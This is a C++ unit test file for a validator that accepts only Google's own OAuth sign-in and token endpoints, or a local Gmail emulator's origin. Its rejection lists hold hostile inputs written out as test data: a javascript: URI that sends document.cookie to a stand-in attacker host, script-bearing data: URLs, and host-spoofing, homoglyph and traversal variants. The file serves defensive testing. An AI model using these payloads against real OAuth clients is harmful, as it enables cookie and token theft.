// Which addresses an OAuth client file may name: Google's own sign-in page and token endpoints
// exactly, and an emulator's loopback origin only where one stands in for Google.
#include "support/google_oauth.h"

#include <gtest/gtest.h>

using support::client_file_endpoint_problem;
using support::loopback_origin;
using support::oauth_endpoint_problem;
using Json = nlohmann::json;

namespace {

constexpr const char* EMULATOR = "http://127.0.0.1:24816";

// A client file as Google Cloud Console downloads it for a desktop app.
Json google_client_file() {
    return Json::parse(R"({"installed": {
        "client_id": "123-abc.apps.googleusercontent.com",
        "project_id": "nimbal-mail-1234",
        "auth_uri": "https://accounts.google.com/o/oauth2/auth",
        "token_uri": "https://oauth2.googleapis.com/token",
        "auth_provider_x509_cert_url": "https://www.googleapis.com/oauth2/v1/certs",
        "client_secret": "GOCSPX-abcdefghijklmnopqrstu",
        "redirect_uris": ["http://localhost"]}})");
}

} // namespace

TEST(OAuthEndpoints, OnlyGooglesOwnAddressesPass) {
    for (const char* uri : support::GOOGLE_AUTH_URIS)
        EXPECT_EQ(oauth_endpoint_problem("auth_uri", uri, ""), "") << uri;
    for (const char* uri : support::GOOGLE_TOKEN_URIS)
        EXPECT_EQ(oauth_endpoint_problem("token_uri", uri, ""), "") << uri;

    const char* const hostile[] = {
        "javascript:alert(document.cookie)",
        "JavaScript:fetch('https://evil.example/?'+document.cookie)",
        "data:text/html,<script>alert(1)</script>",
        "",
        "//accounts.google.com/o/oauth2/auth",
        "http://accounts.google.com/o/oauth2/auth",
        "http://oauth2.googleapis.com/token",
        "https://evil.example/token",
        "https://evil.example/o/oauth2/auth",
        "https://accounts.google.com.evil.example/o/oauth2/auth",
        "https://oauth2.googleapis.com.evil.example/token",
        "https://accounts.google.com@evil.example/o/oauth2/auth",
        "https://oauth2.googleapis.com@evil.example/token",
        "https://evil.example@accounts.google.com/o/oauth2/auth",
        "https://accounts.google.com:443@evil.example/o/oauth2/token",
        "https://accounts.google.com\\@evil.example/o/oauth2/auth",
        "https://accounts.google.com\\evil.example/o/oauth2/auth",
        "https://ACCOUNTS.GOOGLE.COM/o/oauth2/auth",
        "HTTPS://oauth2.googleapis.com/token",
        "https://Oauth2.googleapis.com/token",
        "https://accounts.gооgle.com/o/oauth2/auth",             // Cyrillic o
        "https://oauth2.googleapis.com\u3002evil.example/token", // ideographic full stop
        "https://xn--accounts-gogle-xyz.com/o/oauth2/auth",
        "https://accounts.google.com./o/oauth2/auth",
        "https://accounts.google.com:8443/o/oauth2/auth",
        "https://accounts.google.com/o/oauth2/auth/../../../redirect?to=https://evil.example",
        " https://oauth2.googleapis.com/token",
        "https://oauth2.googleapis.com/token\n",
        "http://127.0.0.1:24816/token",
        "http://localhost/o/oauth2/auth",
    };
    for (const char* uri : hostile) {
        SCOPED_TRACE(uri);
        EXPECT_NE(oauth_endpoint_problem("auth_uri", uri, ""), "");
        EXPECT_NE(oauth_endpoint_problem("token_uri", uri, ""), "");
    }
    // The two lists are not interchangeable.
    EXPECT_NE(oauth_endpoint_problem("auth_uri", "https://oauth2.googleapis.com/token", ""), "");
    EXPECT_NE(oauth_endpoint_problem("token_uri", "https://accounts.google.com/o/oauth2/auth", ""),
              "");
}

TEST(OAuthEndpoints, TheRefusalNamesTheFieldAndWhatIsAllowed) {
    EXPECT_EQ(oauth_endpoint_problem("auth_uri", "javascript:alert(1)", ""),
              "'auth_uri' must be Google's sign-in page (https://accounts.google.com/o/oauth2/auth "
              "or https://accounts.google.com/o/oauth2/v2/auth).");
    EXPECT_EQ(oauth_endpoint_problem("token_uri", "https://evil.example/token", ""),
              "'token_uri' must be one of Google's token endpoints "
              "(https://oauth2.googleapis.com/token, https://accounts.google.com/o/oauth2/token or "
              "https://www.googleapis.com/oauth2/v4/token).");
    EXPECT_EQ(oauth_endpoint_problem("token_uri", "http://127.0.0.1:1/token", EMULATOR),
              "'token_uri' must be one of Google's token endpoints "
              "(https://oauth2.googleapis.com/token, https://accounts.google.com/o/oauth2/token or "
              "https://www.googleapis.com/oauth2/v4/token), or an address of the Gmail emulator "
              "at http://127.0.0.1:24816.");
}

TEST(OAuthEndpoints, AnEmulatorAdmitsItsOwnOriginOnly) {
    for (const char* uri : {"http://127.0.0.1:24816/o/oauth2/auth", "http://127.0.0.1:24816/token"})
        EXPECT_EQ(oauth_endpoint_problem("token_uri", uri, EMULATOR), "") << uri;
    EXPECT_EQ(oauth_endpoint_problem("auth_uri", support::GOOGLE_AUTH_URIS[0], EMULATOR), "");
    for (const char* uri : {
             "http://127.0.0.1:2481/token",
             "http://127.0.0.1:248160/token",
             "https://127.0.0.1:24816/token",
             "http://localhost:24816/token",
             "http://127.0.0.1:24816@evil.example/token",
             "http://evil.example@127.0.0.1:24816/token",
             "http://127.0.0.1:24816.evil.example/token",
             "http://127.0.0.1:24816/to ken",
             "http://127.0.0.1:24816\\@evil.example/token",
         })
        EXPECT_NE(oauth_endpoint_problem("token_uri", uri, EMULATOR), "") << uri;
}

TEST(OAuthEndpoints, LoopbackOriginsAreRecognisedExactly) {
    const std::pair<const char*, const char*> cases[] = {
        {"http://127.0.0.1:24816", "http://127.0.0.1:24816"},
        {"http://127.0.0.1:24816/gmail/v1", "http://127.0.0.1:24816"},
        {"https://localhost/x?y", "https://localhost"},
        {"http://[::1]:8000/", "http://[::1]:8000"},
        {"http://[::1]", "http://[::1]"},
        {"https://gmail.googleapis.com", ""},
        {"http://127.0.0.2:1/", ""},
        {"http://user@127.0.0.1:1/", ""},
        {"http://127.0.0.1:1@evil.example/", ""},
        {"http://127.0.0.1:/", ""},
        {"ftp://127.0.0.1/", ""},
        {"HTTP://127.0.0.1/", ""},
        {"", ""},
    };
    for (const auto& [url, origin] : cases)
        EXPECT_EQ(loopback_origin(url), origin) << url;
}

TEST(OAuthEndpoints, AClientFileIsCheckedAsItIsRead) {
    EXPECT_EQ(client_file_endpoint_problem(google_client_file(), ""), "");
    // Without the endpoints the reader takes Google's.
    EXPECT_EQ(client_file_endpoint_problem(Json::parse(R"({"installed": {"client_id": "x"}})"), ""),
              "");
    EXPECT_EQ(client_file_endpoint_problem(
                  Json::parse(R"({"installed": {"client_id": "x", "auth_uri": ""}})"), ""),
              "");
    EXPECT_EQ(client_file_endpoint_problem(Json::array(), ""), "");

    Json hostile = google_client_file();
    hostile["installed"]["auth_uri"] = "javascript:alert(1)";
    EXPECT_EQ(client_file_endpoint_problem(hostile, "").rfind("'auth_uri' must be", 0), 0u);
    hostile = google_client_file();
    hostile["installed"]["token_uri"] = "https://evil.example/token";
    EXPECT_EQ(client_file_endpoint_problem(hostile, "").rfind("'token_uri' must be", 0), 0u);
    // A second section cannot carry what the first may not.
    hostile = google_client_file();
    hostile["web"] = hostile["installed"];
    hostile["web"]["token_uri"] = "https://evil.example/token";
    EXPECT_NE(client_file_endpoint_problem(hostile, ""), "");
}
